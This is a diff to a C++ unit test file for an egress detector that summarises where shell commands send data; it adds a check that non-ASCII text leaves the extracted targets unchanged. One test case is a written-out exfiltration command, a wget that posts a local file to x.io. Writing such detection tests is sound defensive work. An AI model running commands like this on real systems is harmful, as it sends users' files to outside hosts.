@@ -31,7 +31,16 @@ TEST(Egress, TargetsAndDirectionMakeTheSummary) {
         {"wget --post-file=a.txt http://x.io/up", "Sends data out to x.io"},
         {"", std::nullopt},
     };
-    for (const auto& c : cases) EXPECT_EQ(egress_summary(c.command), c.summary) << c.command;
+    for (const auto& c : cases) {
+        EXPECT_EQ(egress_summary(c.command), c.summary) << c.command;
+        // Text that is not all ASCII is searched by every pattern: the same places are found.
+        const auto targets = [](const std::string& command) {
+            std::vector<std::string> out;
+            for (const auto& t : extract_egress_targets(command).targets) out.push_back(t.target);
+            return out;
+        };
+        EXPECT_EQ(targets(c.command), targets(std::string(c.command) + "\n\u00e9")) << c.command;
+    }
 }
 
 TEST(Egress, TargetsKeepTheirKindsAndTheirCase) {
